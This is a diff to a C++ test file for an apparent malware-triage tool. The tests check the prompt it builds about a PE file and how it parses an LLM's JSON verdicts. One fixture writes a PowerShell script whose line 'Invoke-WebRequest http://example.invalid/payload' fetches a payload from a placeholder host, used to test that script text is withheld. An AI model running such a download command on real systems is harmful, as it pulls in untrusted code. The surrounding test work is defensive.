@@ -149,6 +149,9 @@ TEST_F(TriageTest, ThePromptDescribesWhatIsThere) {
   ASSERT_GE(lines.end() - pe, 7);
   const char* starts[] = {"  节数 ", "  最高节熵 ", "  明确加壳 ", "  要求管理员权限 ", "  导入表含网络能力 ", "  导入摘要："};
   for (size_t i = 0; i < 6; i++) EXPECT_TRUE(text::HasPrefix(pe[i + 1], starts[i])) << pe[i + 1];
+  // A PE image's strings are its names and imports: they go with the structure, after it.
+  ASSERT_GE(lines.end() - pe, 8);
+  EXPECT_TRUE(text::HasPrefix(pe[7], "可打印字符串片段：KERNEL32.DLL | ExitProcess | USER32.DLL")) << pe[7];
 
   // A script's strings are its text: nothing of it goes out.
   m_.Write(R"(C:\s\run.ps1)", "Invoke-WebRequest http://example.invalid/payload\n");
@@ -184,7 +187,7 @@ TEST(TriageParse, RepliesAndTheirNormalForm) {
   struct {
     std::string reply, verdict, confidence, family, reason;
   } ok[] = {
-      {"```json\n{\"verdict\":\" Malware \",\"confidence\":\"HIGH\",\"family\":\" Emotet \",\"reason\":\" 加壳。 \"}\n```",
+      {"```json\n{\"verdict\":\" Malware \",\"confidence\":\"HIGH\",\"family\":\" Emotet \",\"reason\":\" 加壳。 \"}\n以上是结论。\n```",
        "malware", "high", "Emotet", "加壳。"},
       {R"(结论如下 {"verdict":"clean","confidence":"medium"} 以上是我的判断)", "clean", "medium", "", ""},
       {R"({"verdict":"Trojan","confidence":"very","extra":1})", "unknown", "low", "", ""},
